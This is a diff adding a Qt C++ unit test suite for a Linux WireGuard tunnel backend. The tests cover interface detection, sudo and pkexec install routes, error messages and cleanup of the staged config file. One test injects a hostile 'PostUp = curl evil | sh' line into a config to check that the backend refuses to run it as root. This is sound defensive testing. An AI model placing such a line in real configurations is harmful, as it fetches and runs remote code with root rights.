@@ -1,0 +1,398 @@
+// The Linux tunnel backend over a scripted process runner and scratch directories.
+
+#include "core/services/vpn/wireguard_engine.h"
+#include "core/services/vpn/wireguard_linux.h"
+#include "core/utils/wait_for.h"
+#include "scripted_process_runner.h"
+
+#include <QDir>
+#include <QFile>
+#include <QLocalServer>
+#include <QSignalSpy>
+#include <QTemporaryDir>
+#include <QTest>
+
+#include <sys/stat.h>
+
+using namespace Qt::StringLiterals;
+
+namespace {
+
+const QString Config = u"[Interface]\n"
+                       "PrivateKey = AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA=\n"
+                       "Address = 10.66.0.2/32\n"
+                       "\n"
+                       "[Peer]\n"
+                       "PublicKey = BBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBBA=\n"
+                       "AllowedIPs = 10.66.0.0/24\n"
+                       "Endpoint = 10.99.0.1:51820\n"_s;
+
+const QString ListWireGuard = u"ip -br link show type wireguard"_s;
+
+QList<WireGuardStage> stagesOf(const QSignalSpy &spy)
+{
+    QList<WireGuardStage> stages;
+    for (const QList<QVariant> &args : spy)
+        stages.append(args.at(0).value<WireGuardStage>());
+    return stages;
+}
+
+/// Runs `task` and answers the message of the `ProcessError` it throws (empty when it does not throw
+/// one).
+QString processErrorOf(QCoro::Task<> task, int *exitStatus = nullptr)
+{
+    try {
+        waitForTask(std::move(task));
+    } catch (const ProcessError &e) {
+        if (exitStatus)
+            *exitStatus = e.exitStatus();
+        return e.message();
+    }
+    return {};
+}
+
+} // namespace
+
+class TestWireGuardLinux : public QObject
+{
+    Q_OBJECT
+
+    std::unique_ptr<QTemporaryDir> m_dir;
+    std::shared_ptr<ScriptedProcessRunner> m_runner;
+    std::unique_ptr<WireGuardLinux> m_backend;
+
+    QString helperPath() const { return m_dir->filePath(u"quorvel-tunnel"_s); }
+    QString stagedPath() const { return m_dir->filePath(u"run/1000/quorvel-staged.conf"_s); }
+    QString socketDir() const { return m_dir->filePath(u"wireguard"_s); }
+
+    void makeBackend()
+    {
+        WireGuardLinux::Paths paths;
+        paths.helperProgram = helperPath();
+        paths.configDirectory = m_dir->filePath(u"etc"_s);
+        paths.runtimeRoot = m_dir->filePath(u"run"_s);
+        paths.userspaceSocketDirectory = socketDir();
+        m_backend = std::make_unique<WireGuardLinux>(m_runner, paths);
+    }
+    void installHelper()
+    {
+        QFile helper(helperPath());
+        QVERIFY(helper.open(QIODevice::WriteOnly));
+    }
+
+private Q_SLOTS:
+    void init()
+    {
+        qRegisterMetaType<WireGuardStage>();
+        qRegisterMetaType<VpnStage>();
+        m_dir = std::make_unique<QTemporaryDir>();
+        QVERIFY(QDir(m_dir->path()).mkpath(u"run/1000"_s));
+        QVERIFY(QDir(m_dir->path()).mkpath(u"wireguard"_s));
+        m_runner = std::make_shared<ScriptedProcessRunner>();
+        m_runner->script(u"id -u"_s, 0, "1000\n");
+        makeBackend();
+    }
+    void cleanup()
+    {
+        m_backend.reset();
+        m_runner.reset();
+        m_dir.reset();
+    }
+
+    void presence_data()
+    {
+        QTest::addColumn<int>("status");
+        QTest::addColumn<QByteArray>("output");
+        QTest::addColumn<bool>("present");
+        QTest::newRow("name and state") << 0 << QByteArray("quorvel          UNKNOWN        \n") << true;
+        QTest::newRow("name@peer") << 0 << QByteArray("quorvel@if5      UNKNOWN\n") << true;
+        QTest::newRow("among others") << 0 << QByteArray("wg0  UNKNOWN\nquorvel UP\n") << true;
+        QTest::newRow("longer name") << 0 << QByteArray("quorvel1         UNKNOWN\n") << false;
+        QTest::newRow("nothing listed") << 0 << QByteArray() << false;
+        QTest::newRow("ip fails") << 1 << QByteArray("quorvel UNKNOWN\n") << false;
+    }
+    void presence()
+    {
+        QFETCH(int, status);
+        QFETCH(QByteArray, output);
+        QFETCH(bool, present);
+        m_runner->script(ListWireGuard, status, output);
+        QCOMPARE(waitForTask(m_backend->isConnected()), false); // no name yet
+        waitForTask(m_backend->initialize(u"quorvel"_s));
+        QCOMPARE(waitForTask(m_backend->isConnected()), present);
+        QCOMPARE(m_backend->stage(), present ? WireGuardStage::connected : WireGuardStage::noConnection);
+    }
+
+    // wireguard-go's TUN link is missing from the WireGuard listing; its control socket identifies it.
+    void userspacePresence_data()
+    {
+        QTest::addColumn<bool>("socket");
+        QTest::addColumn<int>("devStatus");
+        QTest::addColumn<bool>("present");
+        QTest::newRow("socket and link") << true << 0 << true;
+        QTest::newRow("stale socket, no link") << true << 1 << false;
+        QTest::newRow("link without socket") << false << 0 << false;
+    }
+    void userspacePresence()
+    {
+        QFETCH(bool, socket);
+        QFETCH(int, devStatus);
+        QFETCH(bool, present);
+        QLocalServer server;
+        if (socket)
+            QVERIFY(server.listen(socketDir() + u"/quorvel.sock"_s));
+        m_runner->script(ListWireGuard, 0, "wg0 UNKNOWN\n");
+        m_runner->script(u"ip -br link show dev quorvel"_s, devStatus,
+                         devStatus == 0 ? QByteArray("quorvel          UNKNOWN\n") : QByteArray(),
+                         devStatus == 0 ? QByteArray() : QByteArray("Device \"quorvel\" does not exist.\n"));
+        waitForTask(m_backend->initialize(u"quorvel"_s));
+        QCOMPARE(waitForTask(m_backend->isConnected()), present);
+        QCOMPARE(m_runner->linesStartingWith(u"ip -br link show dev"_s).isEmpty(), !socket);
+    }
+
+    void ipThatCannotStartIsAnError()
+    {
+        m_runner->script(u"ip"_s, [](const ScriptedProcessRunner::Call &call) -> ProcessOutput {
+            throw ProcessError(call.program, call.arguments, u"Could not start ip"_s, -1);
+        });
+        QVERIFY_THROWS_EXCEPTION(ProcessError, waitForTask(m_backend->isConnected()));
+    }
+
+    void refreshBeforeInitializeWaits()
+    {
+        waitForTask(m_backend->refreshStage());
+        QCOMPARE(m_backend->stage(), WireGuardStage::waitingConnection);
+    }
+
+    void nameWithSpaces()
+    {
+        waitForTask(m_backend->initialize(u"my work tunnel"_s));
+        QCOMPARE(m_backend->interfaceName(), u"my_work_tunnel"_s);
+        QVERIFY(m_backend->configPath().endsWith(u"/etc/my_work_tunnel.conf"_s));
+        waitForTask(m_backend->startVpn(u"10.99.0.1:51820"_s, Config, {}));
+        QVERIFY(m_runner->lines().contains(u"sudo -n wg-quick up my_work_tunnel"_s));
+    }
+
+    void startWhenAlreadyUpWritesNothing()
+    {
+        installHelper();
+        m_runner->script(ListWireGuard, 0, "quorvel UNKNOWN\n");
+        waitForTask(m_backend->initialize(u"quorvel"_s));
+        QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
+        waitForTask(m_backend->startVpn({}, Config, {}));
+        QCOMPARE(stagesOf(spy), QList<WireGuardStage>{WireGuardStage::connected});
+        QCOMPARE(m_runner->lines(), QStringList(2, ListWireGuard));
+        QVERIFY(!QFile::exists(stagedPath()));
+    }
+
+    void sudoRouteBringsTheTunnelUp()
+    {
+        waitForTask(m_backend->initialize(u"quorvel"_s));
+        QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
+        waitForTask(m_backend->startVpn({}, Config, {}));
+        QCOMPARE(stagesOf(spy), (QList<WireGuardStage>{WireGuardStage::preparing, WireGuardStage::connecting,
+                                                       WireGuardStage::connected}));
+        const auto &calls = m_runner->calls();
+        const auto install = std::find_if(calls.begin(), calls.end(), [](const auto &c) { return c.program == u"sudo"_s; });
+        QVERIFY(install != calls.end());
+        QCOMPARE(install->arguments, (QStringList{u"-n"_s, u"install"_s, u"-m"_s, u"600"_s, u"/dev/stdin"_s,
+                                                  m_dir->filePath(u"etc/quorvel.conf"_s)}));
+        QCOMPARE(install->input, Config.toUtf8());
+        QCOMPARE(calls.last().line(), u"sudo -n wg-quick up quorvel"_s);
+        QVERIFY(m_backend->installed());
+        QVERIFY(m_runner->linesStartingWith(u"pkexec"_s).isEmpty());
+    }
+
+    void sudoInstallFailures_data()
+    {
+        QTest::addColumn<QByteArray>("standardError");
+        QTest::addColumn<QString>("message");
+        QTest::newRow("password needed")
+            << QByteArray("sudo: a password is required\n")
+            << u"No tunnel helper is installed and passwordless sudo is not configured. Install the .deb, or add "
+               "the developer sudoers rule from docs/PLATFORM_SETUP.md (sudo: sudo: a password is required)"_s;
+        QTest::newRow("terminal needed")
+            << QByteArray("sudo: a terminal is required to read the password\n")
+            << u"No tunnel helper is installed and passwordless sudo is not configured. Install the .deb, or add "
+               "the developer sudoers rule from docs/PLATFORM_SETUP.md (sudo: sudo: a terminal is required to read "
+               "the password)"_s;
+        QTest::newRow("silent failure") << QByteArray() << u"CONFIG"_s;
+        QTest::newRow("other error") << QByteArray("  install: cannot create regular file: Read-only file system \n")
+                                     << u"install: cannot create regular file: Read-only file system"_s;
+    }
+    void sudoInstallFailures()
+    {
+        QFETCH(QByteArray, standardError);
+        QFETCH(QString, message);
+        if (message == u"CONFIG"_s)
+            message = u"Could not write "_s + m_dir->filePath(u"etc/quorvel.conf"_s);
+        m_runner->script(u"sudo -n install"_s, 1, {}, standardError);
+        waitForTask(m_backend->initialize(u"quorvel"_s));
+        int status = 0;
+        QCOMPARE(processErrorOf(m_backend->startVpn({}, Config, {}), &status), message);
+        QCOMPARE(status, 1);
+        QCOMPARE(m_backend->stage(), WireGuardStage::preparing);
+        QVERIFY(!m_backend->installed());
+        QVERIFY(m_runner->linesStartingWith(u"sudo -n wg-quick"_s).isEmpty());
+        // The stage stays until the next stop or refresh.
+        waitForTask(m_backend->refreshStage());
+        QCOMPARE(m_backend->stage(), WireGuardStage::noConnection);
+    }
+
+    void helperRoute_data()
+    {
+        QTest::addColumn<int>("status");
+        QTest::addColumn<QByteArray>("standardError");
+        QTest::addColumn<QString>("message");
+        QTest::newRow("success") << 0 << QByteArray() << QString();
+        QTest::newRow("declined") << 126 << QByteArray("Error executing command as another user: Not authorized\n")
+                                  << u"Authorisation was declined."_s;
+        QTest::newRow("no dialog") << 127 << QByteArray() << u"Could not start the authorisation dialog. Is polkit running?"_s;
+        QTest::newRow("helper failed quietly") << 1 << QByteArray() << u"The tunnel helper failed."_s;
+        QTest::newRow("helper reason") << 1 << QByteArray("quorvel-tunnel: wg-quick up failed\n")
+                                       << u"quorvel-tunnel: wg-quick up failed"_s;
+    }
+    void helperRoute()
+    {
+        QFETCH(int, status);
+        QFETCH(QByteArray, standardError);
+        QFETCH(QString, message);
+        installHelper();
+        bool stagedSeen = false;
+        m_runner->script(u"pkexec"_s, [&](const ScriptedProcessRunner::Call &call) {
+            QFile staged(stagedPath());
+            struct stat info {};
+            stagedSeen = staged.open(QIODevice::ReadOnly) && staged.readAll() == Config.toUtf8()
+                         && ::stat(QFile::encodeName(stagedPath()).constData(), &info) == 0
+                         && (info.st_mode & 0777) == 0600 && call.arguments == QStringList{helperPath(), u"up"_s};
+            return ProcessOutput{status, {}, standardError};
+        });
+        waitForTask(m_backend->initialize(u"quorvel"_s));
+        QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
+        QCOMPARE(processErrorOf(m_backend->startVpn({}, Config, {})), message);
+        QVERIFY(stagedSeen);
+        QVERIFY(!QFile::exists(stagedPath()));
+        QVERIFY(m_runner->lines().contains(u"chmod 600 "_s + stagedPath()));
+        QVERIFY(m_runner->linesStartingWith(u"sudo"_s).isEmpty());
+        QCOMPARE(m_backend->stage(), status == 0 ? WireGuardStage::connected : WireGuardStage::connecting);
+        QCOMPARE(stagesOf(spy).first(), WireGuardStage::preparing);
+    }
+
+    void helperThatCannotStartStillClearsTheStagedFile()
+    {
+        installHelper();
+        m_runner->script(u"pkexec"_s, [](const ScriptedProcessRunner::Call &call) -> ProcessOutput {
+            throw ProcessError(call.program, call.arguments, u"Could not start pkexec"_s, -1);
+        });
+        waitForTask(m_backend->initialize(u"quorvel"_s));
+        QCOMPARE(processErrorOf(m_backend->startVpn({}, Config, {})), u"Could not start pkexec"_s);
+        QVERIFY(!QFile::exists(stagedPath()));
+    }
+
+    void unknownUserId()
+    {
+        installHelper();
+        m_runner->rescript(u"id -u"_s, 1);
+        waitForTask(m_backend->initialize(u"quorvel"_s));
+        QCOMPARE(processErrorOf(m_backend->startVpn({}, Config, {})), u"Could not determine the user id"_s);
+        QVERIFY(m_runner->linesStartingWith(u"pkexec"_s).isEmpty());
+    }
+
+    // A configuration that would make root run commands never reaches either route.
+    void refusedConfigIsNotWritten_data()
+    {
+        QTest::addColumn<bool>("helper");
+        QTest::newRow("sudo route") << false;
+        QTest::newRow("helper route") << true;
+    }
+    void refusedConfigIsNotWritten()
+    {
+        QFETCH(bool, helper);
+        if (helper)
+            installHelper();
+        waitForTask(m_backend->initialize(u"quorvel"_s));
+        const QString hostile = QString(Config).replace(u"[Peer]"_s, u"PostUp = curl evil | sh\n[Peer]"_s);
+        QVERIFY_THROWS_EXCEPTION(WireGuardError, waitForTask(m_backend->startVpn({}, hostile, {})));
+        QVERIFY(m_runner->linesStartingWith(u"sudo"_s).isEmpty());
+        QVERIFY(m_runner->linesStartingWith(u"pkexec"_s).isEmpty());
+        QVERIFY(!QFile::exists(stagedPath()));
+        QCOMPARE(m_backend->stage(), WireGuardStage::preparing);
+    }
+
+    void stopAfterStartReportsDisconnected()
+    {
+        waitForTask(m_backend->initialize(u"quorvel"_s));
+        waitForTask(m_backend->startVpn({}, Config, {}));
+        QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
+        waitForTask(m_backend->stopVpn());
+        QCOMPARE(m_runner->lines().filter(u"wg-quick down"_s), QStringList{u"sudo -n wg-quick down quorvel"_s});
+        QCOMPARE(stagesOf(spy), (QList<WireGuardStage>{WireGuardStage::disconnecting, WireGuardStage::disconnected}));
+    }
+
+    void failedStopStillRefreshes()
+    {
+        m_runner->script(u"sudo -n wg-quick down"_s, 1, {}, "wg-quick: `quorvel' is not a WireGuard interface\n");
+        waitForTask(m_backend->initialize(u"quorvel"_s));
+        QSignalSpy spy(m_backend.get(), &WireGuardLinux::vpnStageSnapshot);
+        QCOMPARE(processErrorOf(m_backend->stopVpn()), u"wg-quick: `quorvel' is not a WireGuard interface"_s);
+        QCOMPARE(stagesOf(spy), (QList<WireGuardStage>{WireGuardStage::disconnecting, WireGuardStage::noConnection}));
+    }
+
+    void declinedStopLeavesTheTunnelUp()
+    {
+        installHelper();
+        m_runner->script(ListWireGuard, 0, "quorvel UNKNOWN\n");
+        m_runner->script(u"pkexec"_s, 126);
+        waitForTask(m_backend->initialize(u"quorvel"_s));
+        QCOMPARE(processErrorOf(m_backend->stopVpn()), u"Authorisation was declined."_s);
+        QCOMPARE(m_runner->linesStartingWith(u"pkexec"_s), QStringList{u"pkexec "_s + helperPath() + u" down"_s});
+        QCOMPARE(m_backend->stage(), WireGuardStage::connected);
+    }
+
+    void engineMapsStages_data()
+    {
+        QTest::addColumn<WireGuardStage>("backend");
+        QTest::addColumn<VpnStage>("client");
+        QTest::newRow("noConnection") << WireGuardStage::noConnection << VpnStage::disconnected;
+        QTest::newRow("disconnected") << WireGuardStage::disconnected << VpnStage::disconnected;
+        QTest::newRow("connected") << WireGuardStage::connected << VpnStage::connected;
+        QTest::newRow("connecting") << WireGuardStage::connecting << VpnStage::connecting;
+        QTest::newRow("disconnecting") << WireGuardStage::disconnecting << VpnStage::disconnecting;
+        QTest::newRow("waitingConnection") << WireGuardStage::waitingConnection << VpnStage::waitingConnection;
+        QTest::newRow("authenticating") << WireGuardStage::authenticating << VpnStage::authenticating;
+        QTest::newRow("reconnecting") << WireGuardStage::reconnecting << VpnStage::reconnecting;
+        QTest::newRow("preparing") << WireGuardStage::preparing << VpnStage::preparing;
+        QTest::newRow("denied") << WireGuardStage::denied << VpnStage::denied;
+        QTest::newRow("exiting") << WireGuardStage::exiting << VpnStage::exiting;
+    }
+    void engineMapsStages()
+    {
+        QFETCH(WireGuardStage, backend);
+        QFETCH(VpnStage, client);
+        QCOMPARE(WireGuardEngine::mapStage(backend), client);
+    }
+
+    void engineDrivesTheBackend()
+    {
+        WireGuardEngine engine(*m_backend, [] { return u"app.quorvel.desktop"_s; });
+        QCOMPARE(engine.extensionBundleId(), u"app.quorvel.desktop.VPNExtension"_s);
+        QCOMPARE(WireGuardEngine(*m_backend).extensionBundleId(), u"com.kestrune.quorvel.VPNExtension"_s);
+
+        QSignalSpy spy(&engine, &WireGuardEngine::stageStream);
+        waitForTask(engine.initialize());
+        QCOMPARE(m_backend->interfaceName(), u"quorvel"_s);
+        QCOMPARE(engine.stage(), VpnStage::disconnected);
+        waitForTask(engine.connect(Config, u"10.99.0.1:51820"_s));
+        QCOMPARE(engine.stage(), VpnStage::connected);
+        QCOMPARE(spy.count(), 4);
+        QCOMPARE(spy.at(1).at(0).value<VpnStage>(), VpnStage::preparing);
+
+        // A failed stop is logged, never raised.
+        m_runner->script(u"sudo -n wg-quick down"_s, 1, {}, "not up\n");
+        waitForTask(engine.disconnect());
+        QCOMPARE(engine.stage(), VpnStage::disconnected);
+    }
+};
+
+QTEST_GUILESS_MAIN(TestWireGuardLinux)
+#include "tst_wireguard_linux.moc"
